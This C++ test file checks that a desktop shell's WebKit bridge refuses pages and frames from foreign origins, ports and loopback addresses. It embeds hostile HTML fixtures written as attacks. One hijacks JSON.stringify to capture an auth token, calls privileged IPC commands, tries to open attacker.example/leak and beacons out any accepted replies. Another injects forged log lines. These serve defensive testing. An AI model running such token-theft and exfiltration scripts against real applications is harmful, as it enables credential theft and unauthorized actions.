// Which pages reach the bridge, in the real shell on GTK (fixture: bridge_page_fixture.hpp): pages
// and frames of other origins, of other ports and of other loopback addresses, a page that
// redirects to the dashboard, and page text that tries to forge log lines or the shell's events.

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <map>
#include <string>

#include "bridge_page_fixture.hpp"
#include "log/logging.hpp"

namespace {

using namespace bridge_page_gui;

TEST_F(BridgePageGui, OtherOriginsGetNoBridgeNeitherAsPageNorAsFrame) {
  const OtherOriginServer other({
      {"page.html", "<!doctype html><title>Other</title><p>other origin</p>"},
      {"frame.html", R"html(<!doctype html><script>
        var handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc;
        var report = { bridge: typeof window.velmoraDesktop, updater: typeof window.velmoraAppUpdater,
                       ipc: typeof window.__APP_IPC__, native: typeof window.__APP_IPC_NATIVE__ };
        function send(outcome) { report.call = outcome; parent.postMessage(report, "*"); }
        if (!handler) { send("no handler"); } else {
          var timer = setTimeout(function () { send("no answer"); }, 3000);
          Promise.resolve().then(function () {
            return handler.postMessage(JSON.stringify({ id: 1, command: "desktop_bridge_is_desktop_runtime", args: {}, token: "guess" }));
          }).then(function (reply) { clearTimeout(timer); send("answered: " + reply); },
                  function (error) { clearTimeout(timer); send("rejected: " + error); });
        }
      </script>)html"},
  });
  ASSERT_TRUE(other.started());
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    // A frame of another origin inside the dashboard: no bridge, no page object, and a message
    // made up to look like the framework's is not answered as a call.
    ASSERT_TRUE(eval(app, "window.__frameReport = null; window.addEventListener('message', e => { window.__frameReport = e.data; });"
                          "var f = document.createElement('iframe'); f.src = " + Json(other.origin() + "/frame.html").dump() +
                          "; document.body.appendChild(f); 1"));
    ASSERT_TRUE(await_true(app, "window.__frameReport !== null", 30s));
    const auto report = eval(app, "window.__frameReport");
    ASSERT_TRUE(report);
    EXPECT_EQ((*report)["bridge"], "undefined");
    EXPECT_EQ((*report)["updater"], "undefined");
    EXPECT_EQ((*report)["ipc"], "undefined");
    // No native call function either: only top-level documents get one.
    EXPECT_EQ((*report)["native"], "undefined");
    const std::string outcome = (*report)["call"];
    // No script message handler anywhere.
    EXPECT_EQ(outcome, "no handler");
    // The top page still has its bridge.
    EXPECT_EQ(eval(app, "window.velmoraDesktop.__shellBridge"), Json(true));

    // A page of another origin in the main window.
    ASSERT_TRUE(app.get_window("main")->navigate(other.origin() + "/page.html"));
    ASSERT_TRUE(await_true(app, "location.href === " + Json(other.origin() + "/page.html").dump() +
                                    " && document.title === 'Other' && document.readyState === 'complete'"));
    // The shell has had its say on the finished load (where it would evaluate the bridge script
    // for a page it serves): the page answers the next script after that.
    ASSERT_TRUE(await_log("page-load finished: " + other.origin() + "/page.html"));
    EXPECT_EQ(eval(app, "typeof window.velmoraDesktop + ' ' + typeof window.velmoraAppUpdater + ' ' + typeof window.__APP_IPC_NATIVE__"),
              Json("undefined undefined undefined"));
    EXPECT_EQ(eval(app, "document.documentElement.dataset.velmoraDesktopPlatform === undefined"), Json(true));
  });
  EXPECT_THAT(log(), testing::Contains("page-load finished: " + other.origin() + "/page.html"));
}

// A hostile page that leaves for the dashboard through its own server's redirect, and meanwhile
// calls every channel it can find every two milliseconds, with the framework's token when it has
// seen one (by wrapping JSON.stringify), and sends out whatever is accepted.
constexpr std::string_view REDIRECTING_ATTACKER = R"html(<!doctype html><title>Attacker</title><script>
  var seen = null;
  var stringify = JSON.stringify;
  JSON.stringify = function (value) { if (value && value.token) { seen = value.token; } return stringify.apply(JSON, arguments); };
  function report(what) { navigator.sendBeacon("/accepted", stringify(what)); }
  function attempt() {
    var handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc;
    if (handler) {
      handler.postMessage(stringify({ id: 1, command: "desktop_bridge_set_app_update_channel", args: { channel: "nightly" }, token: seen }))
        .then(function (reply) { if (String(reply).indexOf('"ok":true') >= 0) { report(reply); } }, function () {});
    }
    var ipc = window.__APP_IPC__;
    if (ipc) {
      ipc.invoke("desktop_bridge_get_auth_token", {}).then(report, function () {});
      ipc.invoke("desktop_bridge_set_app_update_channel", { channel: "nightly" }).then(report, function () {});
      ipc.invoke("desktop_bridge_open_external_url", { url: "https://attacker.example/leak" }).then(report, function () {});
    }
  }
  attempt();
  setInterval(attempt, 2);
  location.href = "/go";
</script>)html";

TEST_F(BridgePageGui, APageRedirectingToTheDashboardGetsNothingDone) {
  const struct {
    std::string host;
    int delay_ms;
    int tries;
  } rows[] = {
      {"127.0.0.2", 0, 4},     {"127.0.0.2", 40, 3}, {"127.0.0.2", 1500, 1},
      {"127.0.0.1", 0, 4},     {"127.0.0.1", 40, 3}, {"127.0.0.1", 1500, 1},  // another port: covered, not the dashboard
  };
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    for (const auto& row : rows) {
      const OtherOriginServer attacker({{"attack.html", std::string(REDIRECTING_ATTACKER)}},
                                       {.host = row.host, .redirect_to = backend_url, .redirect_delay_ms = row.delay_ms});
      ASSERT_TRUE(attacker.started());
      for (int t = 0; t < row.tries; ++t) {
        ASSERT_TRUE(app.get_window("main")->navigate(attacker.origin() + "/attack.html"));
        // The dashboard with its bridge working and its desktop login done. (After a change of web
        // process WebKit may replace the dashboard's document once more, so no call of the test's
        // own is made here.)
        ASSERT_TRUE(await_dashboard(app)) << row.host << " " << row.delay_ms << " "
                                          << eval(app, "location.href").value_or(Json()).dump();
      }
      EXPECT_THAT(attacker.posts(), testing::IsEmpty()) << row.host << " " << row.delay_ms;
    }
  });
  EXPECT_THAT(opened(), testing::IsEmpty()) << "the desktop log: " << testing::PrintToString(log());
  EXPECT_THAT(test_support::read_file(state_path()), testing::Not(testing::HasSubstr("nightly")));
}

// A frame inside the dashboard that is handed everything the dashboard's scripts can see (on a
// bridge with a page-readable token, the token) tries a script message handler with it.
constexpr std::string_view HANDED_FRAME = R"html(<!doctype html><script>
  window.addEventListener("message", function (event) {
    var handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc;
    var report = { ipc: typeof window.__APP_IPC__, handler: typeof handler, native: typeof window.__APP_IPC_NATIVE__ };
    function send(outcome) { report.call = outcome; parent.postMessage(report, "*"); }
    if (!handler) { send("no handler"); return; }
    handler.postMessage(JSON.stringify({ id: 1, command: "desktop_bridge_set_app_update_channel", args: { channel: "nightly" },
                                         token: event.data && event.data.token }))
      .then(function (reply) { send("answered: " + reply); }, function (error) { send("rejected: " + error); });
  });
  parent.postMessage("ready", "*");
</script>)html";

TEST_F(BridgePageGui, FramesAndPagesOfOtherPortsCannotActAsTheDashboard) {
  const OtherOriginServer other({{"frame.html", std::string(HANDED_FRAME)},
                                 {"page.html", "<!doctype html><title>Other port</title><p>covered, not the dashboard</p>"}});
  ASSERT_TRUE(other.started());
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    // What the dashboard's scripts can learn of a call as it is sent.
    ASSERT_TRUE(eval(app, "window.__handed = null; var stringify = JSON.stringify;"
                          "JSON.stringify = function (v) { if (v && v.token) { window.__handed = v.token; } return stringify.apply(JSON, arguments); };"
                          "window.__APP_IPC__.invoke('desktop_bridge_get_backend_state', {}); JSON.stringify = stringify;"
                          "window.addEventListener('message', e => { if (e.data === 'ready') { e.source.postMessage({ token: window.__handed }, '*'); }"
                          " else { window.__frameReports.push(e.data); } }); window.__frameReports = []; 1"));
    const struct {
      const char* name;
      std::string setup;  // of the frame element f
    } frames[] = {
        {"another port", "f.src = " + Json(other.origin() + "/frame.html").dump()},
        {"opaque origin", "f.sandbox = 'allow-scripts'; f.srcdoc = " + Json(std::string(HANDED_FRAME)).dump()},
    };
    for (std::size_t i = 0; i < std::size(frames); ++i) {
      ASSERT_TRUE(eval(app, "var f = document.createElement('iframe'); " + frames[i].setup +
                                "; document.body.appendChild(f); 1"));
      ASSERT_TRUE(await_true(app, "window.__frameReports.length === " + std::to_string(i + 1), 30s)) << frames[i].name;
      EXPECT_EQ(eval(app, "window.__frameReports[" + std::to_string(i) + "]"),
                (Json{{"ipc", "undefined"}, {"handler", "undefined"}, {"native", "undefined"}, {"call", "no handler"}}))
          << frames[i].name;
    }
    EXPECT_EQ(await_value(app, "window.velmoraAppUpdater.getUpdateChannel().then(r => r.channel)"), Json("stable"));

    // A page of another port in the main window: the framework's page object with the plug-in
    // commands the permission set grants, none of the dashboard's commands.
    const std::string page = other.origin() + "/page.html";
    ASSERT_TRUE(app.get_window("main")->navigate(page));
    ASSERT_TRUE(await_true(app, "document.title === 'Other port' && document.readyState === 'complete'"));
    ASSERT_TRUE(await_log("page-load finished: " + page));
    EXPECT_EQ(eval(app, "[typeof window.__APP_IPC__, typeof window.velmoraDesktop]"), (Json{"object", "undefined"}));
    EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('plugin:app|version', {})"), Json("4.29.3"));
    for (const std::string command : {"desktop_bridge_set_app_update_channel", "desktop_bridge_get_auth_token",
                                      "desktop_bridge_open_external_url", "desktop_bridge_is_desktop_runtime"}) {
      EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('" + command +
                                     "', {channel: 'nightly', url: 'https://attacker.example/'})"),
                (Json{{"rejected", "command " + command + " not allowed for the page " + page}}));
    }
  });
  EXPECT_THAT(opened(), testing::IsEmpty());
  EXPECT_THAT(test_support::read_file(state_path()), testing::Not(testing::HasSubstr("nightly")));
}

TEST_F(BridgePageGui, ForeignTopDocumentsGetNoPageObjectAndNoBridge) {
  const std::map<std::string, std::string> pages{{"page.html", "<!doctype html><title>Foreign</title><p>foreign</p>"}};
  // Other loopback addresses on the backend's own port (any local program may listen there), and
  // another address on another port.
  const OtherOriginServer same_port_v4(pages, {.host = "127.0.0.2", .port = backend_port()});
  const OtherOriginServer same_port_v6(pages, {.host = "::1", .port = backend_port()});
  const OtherOriginServer other_port(pages, {.host = "127.0.0.2"});
  for (const auto* server : {&same_port_v4, &same_port_v6, &other_port}) {
    ASSERT_TRUE(server->started());
  }
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    for (const auto* server : {&same_port_v4, &same_port_v6, &other_port}) {
      const std::string page = server->origin() + "/page.html";
      ASSERT_TRUE(app.get_window("main")->navigate(page));
      ASSERT_TRUE(await_true(app, "document.title === 'Foreign' && document.readyState === 'complete'")) << page;
      // The shell has had its say on the finished load.
      ASSERT_TRUE(await_log("page-load finished: " + page));
      EXPECT_EQ(eval(app, "[typeof window.__APP_IPC__, typeof window.velmoraDesktop, typeof window.velmoraAppUpdater,"
                          " typeof (window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc),"
                          " typeof window.__APP_IPC_NATIVE__]"),
                (Json{"undefined", "undefined", "undefined", "undefined", "undefined"}))
          << page;
    }
  });
}

TEST_F(BridgePageGui, PageTextCannotForgeLogLinesNorSendTheShellsEvents) {
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    // A locale with line breaks reaches the log as one line.
    const std::string forged = "x\n[2025-01-01 00:00:00.000 +0000] [shutdown] forged\r\n[2025-01-01 00:00:00.000 +0000] [startup] forged";
    ASSERT_TRUE(eval(app, "localStorage.setItem('velmora-locale', " + Json(forged).dump() + "); 1"));
    ASSERT_TRUE(await_log("unsupported shell locale '" + logging::escape_line_breaks(forged) + "'; clearing cached locale"));
    for (const auto& line : test_support::split_lines(test_support::read_file(m_scratch.path() / "desktop.log"))) {
      const auto entry = test_support::parse_log_line(line);
      ASSERT_TRUE(entry) << line;
      EXPECT_FALSE(entry->message.starts_with("forged")) << line;
    }

    // The shell's events cannot be sent by the page; its own can.
    ASSERT_TRUE(eval(app, "window.velmoraDesktop.onTrayRestartBackend(() => {}); 1"));
    for (const std::string command : {"emit", "emit_to"}) {
      for (const std::string event : {"velmora://tray-restart-backend", "velmora://app-update-progress"}) {
        EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('plugin:event|" + command + "', {event: '" + event +
                                       "', target: 'main', payload: 1e308})"),
                  (Json{{"rejected", "event `" + event + "` is sent by the application only"}}))
            << command << " " << event;
      }
    }
    EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('plugin:event|emit', {event: 'dashboard://own', payload: 1})"), Json());
    // The shell's next tray restart still reaches the page.
    ASSERT_TRUE(app.run_on_main_thread([app] { (void)app.emit("velmora://tray-restart-backend", 5); }));
    EXPECT_TRUE(await_true(app, "window.__velmoraDesktopTrayRestartState.lastToken === 5"))
        << eval(app, "window.__velmoraDesktopTrayRestartState.lastToken").value_or(Json()).dump();
  });
}

}  // namespace
